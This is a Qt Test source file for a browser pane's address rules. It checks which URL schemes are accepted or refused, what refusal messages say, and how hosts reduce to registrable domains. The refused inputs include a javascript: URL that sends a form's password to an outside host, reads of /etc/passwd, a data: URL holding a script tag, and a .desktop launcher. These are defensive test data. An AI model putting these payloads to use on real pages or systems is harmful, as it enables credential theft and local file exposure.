// Which addresses the browser pane and the desktop's browser are given.

#include "browser/UAddresses.h"

#include <QTest>

// Checks the address rules as tables: Qt Test runs each "_data" slot first and then calls the test
// of the same name once per row. One table covers what the pane and the desktop may open, the
// other how a host is reduced to its site, and a plain test covers the refusal messages.
class TestAddresses : public QObject
{
    Q_OBJECT

private slots:
    void openedWhere_data();
    void openedWhere();
    void refusalNamesOwnerAndAddress();
    void sitesAreRegistrableDomains_data();
    void sitesAreRegistrableDomains();
};

void TestAddresses::openedWhere_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("pane");    // what the pane opens; empty when refused
    QTest::addColumn<QString>("desktop"); // what the desktop is given; empty when refused

    QTest::newRow("http") << "http://dir.example/submit.php?x=1"
                          << "http://dir.example/submit.php?x=1"
                          << "http://dir.example/submit.php?x=1";
    // Scheme and host are expected back in lower case, as QUrl normalizes them.
    QTest::newRow("https, upper-case scheme") << "HTTPS://Dir.Example/a"
                                              << "https://dir.example/a"
                                              << "https://dir.example/a";
    QTest::newRow("no scheme is http") << "www.dir.example/submit.php"
                                       << "http://www.dir.example/submit.php"
                                       << "http://www.dir.example/submit.php";
    // The colon here starts a port, so the part before it must not be read as a scheme.
    QTest::newRow("host and port without scheme") << "127.0.0.1:8765/"
                                                  << "http://127.0.0.1:8765/"
                                                  << "http://127.0.0.1:8765/";
    // Blanks, tabs and line ends around a pasted address are dropped, not encoded into it.
    QTest::newRow("surrounding blanks") << " \thttp://dir.example/ \r\n"
                                        << "http://dir.example/"
                                        << "http://dir.example/";
    // The one row where the two answers differ: the pane cannot show a mail address, but the
    // desktop can hand it to a mail program.
    QTest::newRow("mailto") << "mailto:sales@reseller.example"
                            << ""
                            << "mailto:sales@reseller.example";
    // In the pane this would run as script and could read the password typed into a form.
    QTest::newRow("javascript") << "javascript:fetch('http://x.example/?p='+document.forms[0].password.value)"
                                << ""
                                << "";
    // Neither leading blanks nor odd capitals may hide the scheme from the check.
    QTest::newRow("javascript, mixed case and blanks") << "  JavaScript:alert(1)"
                                                       << ""
                                                       << "";
    QTest::newRow("file") << "file:///etc/passwd"
                          << ""
                          << "";
    QTest::newRow("local path") << "/etc/passwd"
                                << ""
                                << "";
    // A desktop entry can name a program to start, so the desktop must not be given one either.
    QTest::newRow("desktop file") << "file:///usr/share/applications/x.desktop"
                                  << ""
                                  << "";
    QTest::newRow("data") << "data:text/html,<script>alert(1)</script>"
                          << ""
                          << "";
    QTest::newRow("ftp") << "ftp://files.example/"
                         << ""
                         << "";
    // The outer scheme decides, although the address wrapped in it would be accepted alone.
    QTest::newRow("view-source") << "view-source:http://dir.example/"
                                 << ""
                                 << "";
    QTest::newRow("about") << "about:blank"
                           << ""
                           << "";
    // An accepted scheme is not enough; a web address needs a host as well.
    QTest::newRow("http without host") << "http:javascript:alert(1)"
                                       << ""
                                       << "";
    QTest::newRow("mailto without address") << "mailto:"
                                            << ""
                                            << "";
    QTest::newRow("empty") << ""
                           << ""
                           << "";
}

void TestAddresses::openedWhere()
{
    QFETCH(QString, text);
    QFETCH(QString, pane);
    QFETCH(QString, desktop);
    // A refused address comes back as an empty QUrl, whose toString() is the empty string in the
    // table.
    QCOMPARE(PaneAddress(text).toString(), pane);
    QCOMPARE(DesktopAddress(text).toString(), desktop);
}

void TestAddresses::refusalNamesOwnerAndAddress()
{
    // The caller passes the owner as a finished phrase, quotes included, and the message continues
    // it with the address.
    const QString paneText = RefusedPaneAddressText(QStringLiteral("The directory \"Acme\""),
                                                    QStringLiteral("javascript:alert(1)"));
    QVERIFY(paneText.startsWith(
        QStringLiteral("The directory \"Acme\" has the address \"javascript:alert(1)\"")));
    // The text also tells the user which schemes the pane does accept.
    QVERIFY(paneText.contains(QStringLiteral("http and https")));
    QVERIFY(RefusedDesktopAddressText(QStringLiteral("file:///x.desktop")).contains("\"file:///x.desktop\""));

    // A field of megabytes is shown by its start only.
    const QString huge = QStringLiteral("javascript:") + QString(1 << 20, QLatin1Char('a'));
    // The address has 1,048,587 characters, 11 for the scheme and 1,048,576 for the rest, yet the
    // whole message must stay below 400.
    QVERIFY(RefusedPaneAddressText(QStringLiteral("The directory \"Acme\""), huge).size() < 400);
    QVERIFY(RefusedDesktopAddressText(huge).size() < 400);
}

// "site" is the form used for comparing, in ASCII; "shown" is the same site as the user reads it.
void TestAddresses::sitesAreRegistrableDomains_data()
{
    QTest::addColumn<QString>("address");
    QTest::addColumn<QString>("site");
    QTest::addColumn<QString>("shown");

    QTest::newRow("www and a path") << "https://www.Dir.Example/submit.php"
                                    << "dir.example"
                                    << "dir.example";
    // The port and the labels "forms.a" in front of the registrable domain are both dropped.
    QTest::newRow("a deeper host") << "http://forms.a.dir.example:8080/"
                                   << "dir.example"
                                   << "dir.example";
    // "co.uk" is itself a public suffix, so three labels remain; keeping just the last two would
    // merge unrelated owners into one site.
    QTest::newRow("a two-label suffix") << "http://shop.example.co.uk/"
                                        << "example.co.uk"
                                        << "example.co.uk";
    // A private suffix of the list: every user's pages are a site of their own.
    QTest::newRow("hosted pages") << "https://someone.github.io/x"
                                  << "someone.github.io"
                                  << "someone.github.io";
    // The only row where the columns differ: the site keeps the Punycode form and the display name
    // decodes it.
    QTest::newRow("an international name") << QString::fromUtf8("http://www.b\u00fccher.de/")
                                           << "xn--bcher-kva.de" << QString::fromUtf8("b\u00fccher.de");
    // An IP address has no domain levels and stays whole; cutting it like a name would leave
    // "0.2".
    QTest::newRow("an IPv4 address") << "http://127.0.0.2:9000/"
                                     << "127.0.0.2"
                                     << "127.0.0.2";
    // The brackets belong to the URL syntax, not to the host, so they are gone from the site.
    QTest::newRow("an IPv6 address") << "http://[::1]:9000/"
                                     << "::1"
                                     << "::1";
    // A single label has no suffix to split off, so the host itself is the site.
    QTest::newRow("a bare host") << "http://localhost/"
                                 << "localhost"
                                 << "localhost";
    QTest::newRow("no host") << "about:blank"
                             << ""
                             << "";
}

void TestAddresses::sitesAreRegistrableDomains()
{
    QFETCH(QString, address);
    const QString site = SiteOf(QUrl(address));
    // QTEST compares with the named column of the current row, which is why only the address is
    // fetched above.
    QTEST(site, "site");
    QTEST(SiteDisplayName(site), "shown");
}

// Runs on a QCoreApplication, so the tests need no display.
QTEST_GUILESS_MAIN(TestAddresses)
#include "tst_addresses.moc"
